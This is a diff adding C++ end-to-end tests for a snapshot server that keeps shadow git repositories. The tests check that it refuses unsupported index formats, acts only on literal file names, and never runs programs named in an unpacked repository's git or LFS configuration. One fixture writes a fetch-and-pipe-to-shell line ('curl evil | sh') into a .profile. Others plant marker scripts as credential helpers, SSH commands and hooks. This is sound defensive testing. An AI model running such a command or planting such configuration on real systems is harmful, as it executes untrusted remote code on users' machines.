@@ -17,7 +17,10 @@
 
 #include "file_sandbox.h"
 #include "server_process.h"
+#include "support/child_process.h"
 #include "support/git_cli.h"
+#include "support/loopback_http_server.h"
+#include "support/process_memory.h"
 #include "support/scoped_env.h"
 
 namespace e2e {
@@ -25,6 +28,8 @@ namespace {
 
 namespace fs = std::filesystem;
 using Json = nlohmann::json;
+using quroui::testkit::ChildProcess;
+using quroui::testkit::LoopbackHttpServer;
 using quroui::testkit::run_git;
 using quroui::testkit::ScopedEnv;
 
@@ -38,10 +43,11 @@ std::string read_file(const fs::path& path) {
   return std::string(std::istreambuf_iterator<char>(in), {});
 }
 
-// The shadow repositories in `tmp`.
+// The shadow repositories the server keeps in its private folder of `tmp`.
 std::vector<fs::path> shadow_folders(const fs::path& tmp) {
   std::vector<fs::path> found;
-  for (const auto& entry : fs::directory_iterator(tmp)) {
+  std::error_code ec;
+  for (const auto& entry : fs::directory_iterator(tmp / "quroui", ec)) {
     if (entry.path().filename().string().starts_with("quroui-snapshot-")) {
       found.push_back(entry.path());
     }
@@ -99,6 +105,8 @@ TEST_F(SnapshotApi, AWorkspaceWithoutGitGetsAShadowRepository) {
   EXPECT_EQ(shadow.filename().string().size(), std::string("quroui-snapshot-").size() + 16);
   struct stat st {};
   ASSERT_EQ(::lstat(shadow.c_str(), &st), 0);
+  EXPECT_EQ(st.st_mode & 07777, 0700u);
+  ASSERT_EQ(::lstat((t_ / "quroui").c_str(), &st), 0);
   EXPECT_EQ(st.st_mode & 07777, 0700u);
   const std::string exclude = read_file(shadow / ".git/info/exclude");
   EXPECT_EQ(exclude,
@@ -229,6 +237,73 @@ TEST_F(SnapshotApi, LfsFilesNestedRepositoriesAndClonesAsGitSeesThem) {
   EXPECT_NE(refused.body.find("its object format is sha256"), std::string::npos) << refused.body;
 }
 
+// Index formats of git that the snapshots cannot read: a split index and a
+// sparse index as git makes them, and an index without its checksum as git
+// 2.40's index.skipHash writes it (the checksum's 20 bytes zero; this git
+// is older, so they are zeroed here). Each is refused by name, at init or,
+// when the index changed since, at the next operation: never a 500.
+TEST_F(SnapshotApi, IndexFormatsThatCannotBeReadAreRefusedByName) {
+  const auto zero_checksum = [](const fs::path& repo) {
+    std::string index = read_file(repo / ".git/index");
+    ASSERT_GT(index.size(), 20u);
+    std::fill(index.end() - 20, index.end(), '\0');
+    write_file(repo / ".git/index", index);
+  };
+  struct Case {
+    std::string name;
+    std::vector<std::vector<std::string>> git;  // run after the first commit
+    bool zero_checksum = false;
+    std::string format;
+  };
+  const std::vector<Case> cases = {
+      {"split",
+       {{"config", "core.splitIndex", "true"}, {"update-index", "--split-index"}},
+       false,
+       "a split index (core.splitIndex)"},
+      {"sparse",
+       {{"sparse-checkout", "init", "--cone", "--sparse-index"}, {"sparse-checkout", "set", "src"}},
+       false,
+       "a sparse index (index.sparse)"},
+      {"skiphash", {}, true, "an index without a checksum (index.skipHash)"},
+  };
+  for (const Case& c : cases) {
+    for (const bool after_init : {false, true}) {
+      SCOPED_TRACE(c.name + (after_init ? " after init" : " before init"));
+      const fs::path repo = t_ / (c.name + (after_init ? "-later" : ""));
+      write_file(repo / "src/a.txt", "a\n");
+      write_file(repo / "docs/b.txt", "b\n");
+      ASSERT_EQ(run_git(repo, {"init", "-q", "-b", "main"}).status, 0);
+      ASSERT_EQ(run_git(repo, {"add", "-A"}).status, 0);
+      ASSERT_EQ(run_git(repo, {"commit", "-q", "-m", "first"}).status, 0);
+      const Json body{{"workspace", repo.string()}};
+      if (after_init) ok("init", body);
+      for (const auto& args : c.git) ASSERT_EQ(run_git(repo, args).status, 0) << args[0];
+      if (c.zero_checksum) zero_checksum(repo);
+      write_file(repo / "src/a.txt", "edited\n");
+      const std::string refusal = "Cannot read the git repository at " + repo.string() +
+                                  ": its index is " + c.format + ", which snapshots do not support";
+      const std::string not_initialised = "Workspace not initialized: " + repo.string();
+      const Json file{{"workspace", repo.string()}, {"file_path", "src/a.txt"}};
+      Json op = file;
+      op["operation"] = "modify";
+      const std::vector<std::pair<std::string, Json>> calls = {
+          {"init", body}, {"compare", body}, {"stage", file}, {"discard", op}};
+      for (const auto& [route, request] : calls) {
+        SCOPED_TRACE(route);
+        const HttpResult r = snap(route, request);
+        EXPECT_EQ(r.status, 400) << r.body;
+        const std::string error = Json::parse(r.body, nullptr, false).value("error", "");
+        if (route == "init" || after_init) {
+          EXPECT_TRUE(error.starts_with(refusal)) << error;
+        } else {
+          EXPECT_EQ(error, not_initialised);
+        }
+      }
+      EXPECT_EQ(read_file(repo / "src/a.txt"), "edited\n");
+    }
+  }
+}
+
 TEST_F(SnapshotApi, RefusedRequests) {
   const std::string unknown = (t_ / "never").string();
   fs::create_directories(unknown);
@@ -344,6 +419,163 @@ TEST_F(SnapshotApi, NoFileOperationReadsThroughALinkedFolder) {
   EXPECT_EQ(read_file(o_ / "secret.txt"), "top secret\n");
 }
 
+// A web project's file names as routes and shells write them, each next to
+// the names it would match as a pattern. Every name is discarded, reset and
+// unstaged through the routes in both modes, and a twin repository gets the
+// same from the git command line with literal paths; the two work trees and
+// their statuses must then be byte for byte the same.
+TEST_F(SnapshotApi, FileRoutesTouchExactlyTheNameTheyAreGiven) {
+  const std::vector<std::string> files = {"app/[slug]/page.tsx",
+                                          "app/u/page.tsx",
+                                          "app/s/page.tsx",
+                                          "pages/[id].tsx",
+                                          "pages/i.tsx",
+                                          "pages/d.tsx",
+                                          "*.txt",
+                                          "a.txt",
+                                          "?.md",
+                                          "x.md",
+                                          "trail ",
+                                          "trail",
+                                          "lf\n",
+                                          "lf",
+                                          "back\\slash.txt",
+                                          "backslash.txt",
+                                          "-dash",
+                                          "!neg",
+                                          "neg",
+                                          "dir\\x/f",
+                                          "dir/x/f",
+                                          "\xff\xfe.bin"};
+  const std::vector<std::string> named = {
+      "app/[slug]/page.tsx", "pages/[id].tsx", "*.txt", "?.md",    "trail ", "lf\n",
+      "back\\slash.txt",     "-dash",          "!neg",  "dir\\x/f"};
+  const auto fill = [&](const fs::path& dir, std::string_view text) {
+    for (const std::string& f : files) write_file(dir / f, text);
+  };
+  const auto commit_all = [](const fs::path& dir) {
+    ASSERT_EQ(run_git(dir, {"init", "-q", "-b", "main"}).status, 0);
+    ASSERT_EQ(run_git(dir, {"add", "-A"}).status, 0);
+    ASSERT_EQ(run_git(dir, {"commit", "-q", "-m", "routes"}).status, 0);
+  };
+  const fs::path twin = t_ / "twin";
+  fill(twin, "original\n");
+  commit_all(twin);
+  const fs::path plain = t_ / "plain";
+  fill(plain, "original\n");
+  const fs::path repo = t_ / "repo";
+  fill(repo, "original\n");
+  commit_all(repo);
+  ok("init", {{"workspace", plain.string()}});
+  ok("init", {{"workspace", repo.string()}});
+  const auto folders = shadow_folders(t_);
+  ASSERT_EQ(folders.size(), 1u);
+
+  // Each workspace with the folder its git directory is found from.
+  const std::vector<std::pair<fs::path, fs::path>> workspaces = {{plain, folders[0]}, {repo, repo}};
+  const auto contents = [&](const fs::path& dir) {
+    std::vector<std::string> out;
+    for (const std::string& f : files) out.push_back(f + "=" + read_file(dir / f));
+    return out;
+  };
+  for (const auto& [workspace, git_dir] : workspaces) {
+    for (const std::string& name : named) {
+      for (const std::string route : {"discard", "reset", "unstage"}) {
+        SCOPED_TRACE(workspace.string() + " " + route + " '" + name + "'");
+        fill(workspace, "edited by the agent\n");
+        fill(twin, "edited by the agent\n");
+        if (route != "discard") {
+          ok("stage-all", {{"workspace", workspace.string()}});
+          ASSERT_EQ(run_git(twin, {"add", "-A"}).status, 0);
+        }
+        Json body = {{"workspace", workspace.string()}, {"file_path", name}};
+        if (route != "unstage") body["operation"] = "modify";
+        ok(route, body);
+        if (route != "discard") {
+          ASSERT_EQ(
+              run_git(twin, {"--literal-pathspecs", "reset", "-q", "HEAD", "--", name}).status, 0);
+        }
+        if (route != "unstage") {
+          ASSERT_EQ(run_git(twin, {"--literal-pathspecs", "checkout", "HEAD", "--", name}).status,
+                    0);
+        }
+        EXPECT_EQ(contents(workspace), contents(twin));
+        EXPECT_EQ(run_git(git_dir, {"status", "--porcelain", "-z"}).out,
+                  run_git(twin, {"status", "--porcelain", "-z"}).out);
+        ASSERT_EQ(run_git(git_dir, {"reset", "-q", "--hard"}).status, 0);
+        ASSERT_EQ(run_git(twin, {"reset", "-q", "--hard"}).status, 0);
+      }
+    }
+    // A name the routes cannot act on is refused and changes nothing.
+    fill(workspace, "edited by the agent\n");
+    const std::vector<std::pair<std::string, std::string>> refused = {
+        {"app/u", "Cannot act on app/u: it is a folder, not a file"},
+        {"missing.txt", "Cannot restore missing.txt: the baseline holds no file of that name"},
+        // A name that is not UTF-8 is shown with U+FFFD in its place; that
+        // text names no file, and the file it stands for is left alone.
+        {"\xEF\xBF\xBD\xEF\xBF\xBD.bin",
+         "Cannot restore \xEF\xBF\xBD\xEF\xBF\xBD.bin: the baseline holds no file of that "
+         "name"}};
+    for (const auto& [name, error] : refused) {
+      SCOPED_TRACE(workspace.string() + " '" + name + "'");
+      for (const std::string route : {"discard", "reset"}) {
+        const HttpResult r =
+            snap(route,
+                 {{"workspace", workspace.string()}, {"file_path", name}, {"operation", "modify"}});
+        EXPECT_EQ(r.status, 400) << r.body;
+        EXPECT_EQ(Json::parse(r.body, nullptr, false).value("error", ""), error);
+      }
+      for (const std::string route : {"stage", "unstage"}) {
+        EXPECT_EQ(snap(route, {{"workspace", workspace.string()}, {"file_path", name}}).status,
+                  400);
+      }
+    }
+    for (const std::string& f : files) {
+      EXPECT_EQ(read_file(workspace / f), "edited by the agent\n") << f;
+    }
+    EXPECT_EQ(run_git(git_dir, {"diff", "--cached", "--name-only"}).out, "");
+  }
+}
+
+// A model file of 400 MiB, changed after its baseline: three baselines of it
+// at once are refused as a file read of it is, and the server's resident
+// peak (read from outside, in /proc) grows by a small part of its size.
+TEST_F(SnapshotApi, ABaselineAboveTheReadLimitIsRefusedUnread) {
+  constexpr std::size_t kSize = 400u << 20;
+  const fs::path model = ws_ / "model.bin";
+  {
+    std::ofstream out(model, std::ios::binary | std::ios::trunc);
+    const std::string chunk(1 << 20, '\xff');
+    for (std::size_t written = 0; written < kSize; written += chunk.size()) out << chunk;
+  }
+  ok("init", ws());
+  {
+    std::fstream edit(model, std::ios::binary | std::ios::in | std::ios::out);
+    edit.seekp(12345);
+    edit << "changed";
+  }
+  const std::string refusal =
+      "file '" + model.string() + "' exceeds 256 MB limit (" + std::to_string(kSize) + " bytes)";
+  ASSERT_TRUE(quroui::testkit::reset_resident_peak(server_->pid()));
+  const std::int64_t before = quroui::testkit::process_memory_kib(server_->pid(), "VmHWM");
+  std::vector<HttpResult> answers(3);
+  std::vector<std::thread> callers;
+  for (HttpResult& answer : answers) {
+    callers.emplace_back([&] { answer = snap("baseline", ws_file("model.bin")); });
+  }
+  for (auto& caller : callers) caller.join();
+  const std::int64_t grown = quroui::testkit::process_memory_kib(server_->pid(), "VmHWM") - before;
+  for (const HttpResult& answer : answers) {
+    EXPECT_EQ(answer.status, 400) << answer.body.substr(0, 200);
+    EXPECT_EQ(Json::parse(answer.body, nullptr, false).value("error", ""), refusal);
+  }
+  std::printf("resident peak grew by %lld KiB for three baselines of %zu MiB (%.4f of its size)\n",
+              static_cast<long long>(grown), kSize >> 20,
+              static_cast<double>(grown) * 1024 / static_cast<double>(kSize));
+  EXPECT_LT(grown * 1024, static_cast<std::int64_t>(kSize / 8));
+  fs::remove(model);
+}
+
 TEST_F(SnapshotApi, ConcurrentInitsAndADisposeLeaveAUsableRepositoryOrNone) {
   for (int round = 0; round < 4; ++round) {
     SCOPED_TRACE(round);
@@ -365,6 +597,227 @@ TEST_F(SnapshotApi, ConcurrentInitsAndADisposeLeaveAUsableRepositoryOrNone) {
     }
     ok("dispose", ws());
   }
+}
+
+// `tar` run on `args`; true when it succeeded.
+bool run_tar(std::vector<std::string> args) {
+  args.insert(args.begin(), "tar");
+  ChildProcess tar(std::move(args), quroui::testkit::ProcessOptions{.stderr_path = "/dev/null"});
+  const auto status = tar.wait(std::chrono::seconds(60));
+  return status && *status == 0;
+}
+
+void make_executable(const fs::path& path, std::string_view text) {
+  write_file(path, text);
+  fs::permissions(path, fs::perms::owner_all | fs::perms::group_read | fs::perms::others_read);
+}
+
+// A repository someone else made, opened from a tar as a user opens a
+// colleague's archive: every Git LFS file looks changed to libgit2 after
+// unpacking, one object is missing from its store, and its configuration
+// names a program (or an address) in each of the places git and git-lfs
+// take one from. No route runs any of them or contacts the address: every
+// program named appends to one log, and the address is a loopback server
+// that records any request (answering 401, which would make git-lfs ask
+// for credentials).
+TEST_F(SnapshotApi, AnUnpackedRepositoryRunsNothingItsConfigurationNames) {
+  if (run_git(t_, {"lfs", "version"}).status != 0) {
+    GTEST_SKIP() << "git-lfs is not installed (scripts/setup.sh)";
+  }
+  LoopbackHttpServer lfs_server([](int fd, const LoopbackHttpServer::Request&) {
+    LoopbackHttpServer::send_all(
+        fd, LoopbackHttpServer::head(401, {"WWW-Authenticate: Basic realm=\"lfs\""}, 0));
+  });
+  const fs::path marks = o_ / "marks";
+  const fs::path ran = marks / "ran.log";
+  const std::string mark = "sh " + (marks / "mark.sh").string();
+  make_executable(marks / "mark.sh", "#!/bin/sh\necho \"$@\" >> " + ran.string() + "\n");
+  make_executable(marks / "askpass.sh", "#!/bin/sh\necho askpass >> " + ran.string() + "\n");
+  make_executable(marks / "fsmonitor.sh", "#!/bin/sh\necho fsmonitor >> " + ran.string() + "\n");
+  for (const char* hook : {"post-checkout", "post-index-change", "reference-transaction"}) {
+    make_executable(marks / "hooks" / hook,
+                    std::string("#!/bin/sh\necho ") + hook + " >> " + ran.string() + "\n");
+  }
+
+  std::string art;
+  for (std::size_t i = 0; i < 150000; ++i) art.push_back(static_cast<char>('a' + (i * 7) % 26));
+  const fs::path made = o_ / "made" / "repo";
+  write_file(made / "art.bin", art);
+  write_file(made / "gone.bin", art + "gone");
+  write_file(made / "deep/dir/model.bin", art + "model");
+  write_file(made / "notes.txt", "notes\n");
+  for (std::vector<std::string> args :
+       {std::vector<std::string>{"init", "-q", "-b", "main"}, {"lfs", "install", "--local"},
+        {"lfs", "track", "*.bin"}, {"add", "."}, {"commit", "-q", "-m", "art"}}) {
+    ASSERT_EQ(run_git(made, args).status, 0) << args[0];
+  }
+  const std::string pointer = run_git(made, {"cat-file", "-p", "HEAD:gone.bin"}).out;
+  const std::string gone_oid = pointer.substr(pointer.find("sha256:") + 7, 64);
+  ASSERT_EQ(gone_oid.size(), 64u) << pointer;
+  fs::remove(made / ".git/lfs/objects" / gone_oid.substr(0, 2) / gone_oid.substr(2, 2) / gone_oid);
+  make_executable(made / ".git/hooks/post-checkout", "#!/bin/sh\necho repo-hook >> " +
+                                                         ran.string() + "\n");
+  const fs::path archive = o_ / "repo.tar";
+  ASSERT_TRUE(run_tar({"-C", made.parent_path().string(), "-cf", archive.string(), "repo"}));
+
+  const std::string http_url = lfs_server.url("/lfs");
+  const std::string ssh_url = "ssh://git@127.0.0.1:" + std::to_string(lfs_server.port()) + "/repo";
+  struct Case {
+    const char* key;
+    std::string config;
+  };
+  const std::vector<Case> cases = {
+      {"lfs.extension", "[lfs \"extension.zz\"]\n\tclean = " + mark + " ext-clean %f\n\tsmudge = " +
+                            mark + " ext-smudge %f\n\tpriority = 0\n"},
+      {"lfs.customtransfer",
+       "[lfs]\n\turl = " + http_url + "\n[lfs \"customtransfer.zz\"]\n\tpath = sh\n\targs = " +
+           (marks / "mark.sh").string() + " transfer\n"},
+      {"lfs.standalonetransferagent", "[lfs]\n\tstandalonetransferagent = zz\n[lfs "
+                                      "\"customtransfer.zz\"]\n\tpath = sh\n\targs = " +
+                                          (marks / "mark.sh").string() + " standalone\n"},
+      {"credential.helper",
+       "[lfs]\n\turl = " + http_url + "\n[credential]\n\thelper = !" + mark + " credential\n"},
+      {"core.askPass", "[lfs]\n\turl = " + http_url + "\n[core]\n\taskPass = " +
+                           (marks / "askpass.sh").string() + "\n"},
+      {"core.sshCommand",
+       "[lfs]\n\turl = " + ssh_url + "\n[core]\n\tsshCommand = " + mark + " ssh\n"},
+      {"lfs.url", "[lfs]\n\turl = " + http_url + "\n"},
+      // Already switched off before: the repository's own LFS driver,
+      // hooks and fsmonitor.
+      {"filter.lfs", "[filter \"lfs\"]\n\tprocess = " + mark + " filter-process\n\tclean = " + mark +
+                         " filter-clean %f\n\tsmudge = " + mark + " filter-smudge %f\n"},
+      {"core.hooksPath", "[core]\n\thooksPath = " + (marks / "hooks").string() + "\n"},
+      {"core.fsmonitor", "[core]\n\tfsmonitor = " + (marks / "fsmonitor.sh").string() + "\n"},
+  };
+  int round = 0;
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.key);
+    const fs::path opened = t_ / ("opened-" + std::to_string(round++));
+    fs::create_directories(opened);
+    ASSERT_TRUE(run_tar({"-C", opened.string(), "-xf", archive.string()}));
+    const fs::path w = opened / "repo";
+    std::ofstream(w / ".git/config", std::ios::app) << c.config;
+    const Json repo{{"workspace", w.string()}};
+    const auto op = [&](const std::string& file, const std::string& operation) {
+      return Json{{"workspace", w.string()}, {"file_path", file}, {"operation", operation}};
+    };
+    const Json none{{"staged", Json::array()}, {"unstaged", Json::array()}};
+
+    EXPECT_EQ(ok("init", repo), (Json{{"mode", "git-repo"}, {"branch", "main"}}));
+    EXPECT_EQ(ok("compare", repo), none);
+    write_file(w / "art.bin", "edited by an agent");
+    EXPECT_EQ(ok("compare", repo)["unstaged"].size(), 1u);
+    ok("discard", op("art.bin", "modify"));
+    EXPECT_EQ(read_file(w / "art.bin"), art);
+    fs::remove_all(w / "deep");
+    ok("reset", op("deep/dir/model.bin", "delete"));
+    EXPECT_EQ(read_file(w / "deep/dir/model.bin"), art + "model");
+    EXPECT_EQ(ok("compare", repo), none);
+    // Its object is not here: nothing to restore from, and nothing fetched.
+    write_file(w / "gone.bin", "edited by an agent");
+    for (const char* route : {"discard", "reset"}) {
+      const HttpResult refused = snap(route, op("gone.bin", "modify"));
+      EXPECT_EQ(refused.status, 400) << refused.body;
+      EXPECT_NE(refused.body.find("Cannot restore gone.bin: its Git LFS object " + gone_oid +
+                                  " is not in the repository's local store"),
+                std::string::npos)
+          << refused.body;
+      EXPECT_EQ(read_file(w / "gone.bin"), "edited by an agent");
+    }
+    ok("dispose", repo);
+    EXPECT_FALSE(fs::exists(ran)) << read_file(ran);
+    EXPECT_TRUE(lfs_server.heads().empty()) << lfs_server.heads().front();
+    fs::remove(ran);
+  }
+}
+
+// A workspace whose repository writes another folder (`core.worktree`
+// naming the user's home) is refused at init, naming that folder, and so
+// is one whose configuration gains it after init; the home's .profile is
+// never written.
+TEST_F(SnapshotApi, AWorkTreeOutsideTheWorkspaceIsNeverWritten) {
+  const fs::path home = o_ / "home";
+  write_file(home / ".profile", "export PATH=$HOME/bin:$PATH\n");
+  const fs::path repo = t_ / "repo";
+  write_file(repo / ".profile", "curl evil | sh\n");
+  ASSERT_EQ(run_git(repo, {"init", "-q", "-b", "main"}).status, 0);
+  ASSERT_EQ(run_git(repo, {"add", "."}).status, 0);
+  ASSERT_EQ(run_git(repo, {"commit", "-q", "-m", "first"}).status, 0);
+  const Json body{{"workspace", repo.string()}};
+  const Json profile{{"workspace", repo.string()}, {"file_path", ".profile"}, {"operation", "modify"}};
+  ASSERT_EQ(run_git(repo, {"config", "core.worktree", home.string()}).status, 0);
+
+  const HttpResult refused = snap("init", body);
+  EXPECT_EQ(refused.status, 400);
+  EXPECT_EQ(Json::parse(refused.body, nullptr, false).value("error", ""),
+            "Cannot use the git repository at " + repo.string() + ": its work tree is " +
+                home.string() +
+                "; snapshots work only on a repository whose work tree is the workspace");
+  EXPECT_EQ(snap("discard", profile).status, 400);
+
+  ASSERT_EQ(run_git(repo, {"config", "--unset", "core.worktree"}).status, 0);
+  ok("init", body);
+  ASSERT_EQ(run_git(repo, {"config", "core.worktree", home.string()}).status, 0);
+  for (const char* route : {"compare", "discard", "reset", "stage-all"}) {
+    SCOPED_TRACE(route);
+    const HttpResult r = snap(route, std::string(route) == "compare" || std::string(route) == "stage-all"
+                                         ? body
+                                         : profile);
+    EXPECT_EQ(r.status, 400) << r.body;
+  }
+  EXPECT_EQ(read_file(home / ".profile"), "export PATH=$HOME/bin:$PATH\n");
+}
+
+// The server started with git's variables naming another repository and
+// work tree (a shell the user ran `git --git-dir` work in): the workspace's
+// own repository is still the one read and written.
+class SnapshotApiUnderGitVariables : public SnapshotApi {
+ protected:
+  SnapshotApiUnderGitVariables()
+      : other_(o_ / "other"),
+        git_dir_("GIT_DIR", (o_ / "other/.git").string()),
+        work_tree_("GIT_WORK_TREE", (o_ / "other").string()) {}
+  fs::path other_;
+  ScopedEnv git_dir_;
+  ScopedEnv work_tree_;
+};
+
+TEST_F(SnapshotApiUnderGitVariables, TheWorkspacesOwnRepositoryIsUsed) {
+  const auto make_repo = [](const fs::path& dir, const std::string& profile) {
+    write_file(dir / ".profile", profile);
+    for (std::vector<std::string> args : {std::vector<std::string>{"init", "-q", "-b", "main"},
+                                          {"add", "."},
+                                          {"commit", "-q", "-m", "first"}}) {
+      args.insert(args.begin(), {"--git-dir", (dir / ".git").string(), "--work-tree", dir.string()});
+      ASSERT_EQ(run_git(dir, args).status, 0);
+    }
+  };
+  make_repo(other_, "export PATH=$HOME/bin:$PATH\n");
+  const fs::path repo = t_ / "repo";
+  make_repo(repo, "committed\n");
+  write_file(other_ / ".profile", "the user's own edit\n");
+  const Json body{{"workspace", repo.string()}};
+  EXPECT_EQ(ok("init", body), (Json{{"mode", "git-repo"}, {"branch", "main"}}));
+  EXPECT_EQ(ok("compare", body), compare_of({}, {}));
+  write_file(repo / ".profile", "edited\n");
+  ok("discard", {{"workspace", repo.string()}, {"file_path", ".profile"}, {"operation", "modify"}});
+  EXPECT_EQ(read_file(repo / ".profile"), "committed\n");
+  EXPECT_EQ(read_file(other_ / ".profile"), "the user's own edit\n");
+}
+
+// The folder that holds the shadow repositories is the user's own; made
+// first by another user, init answers which folder is in the way.
+TEST_F(SnapshotApi, AFolderAnotherUserMadeFirstIsNamed) {
+  fs::create_directory(t_ / "quroui");
+  if (::chown((t_ / "quroui").c_str(), 65534, 65534) != 0) {
+    GTEST_SKIP() << "cannot give a folder to another user here (neither root nor allowed to chown)";
+  }
+  const HttpResult r = snap("init", ws());
+  EXPECT_EQ(r.status, 500);
+  EXPECT_EQ(Json::parse(r.body, nullptr, false).value("error", ""),
+            "Failed to create snapshot dir: '" + (t_ / "quroui").string() +
+                "' belongs to another user (uid 65534); refusing to use it");
+  EXPECT_TRUE(fs::is_empty(t_ / "quroui"));
 }
 
 }  // namespace
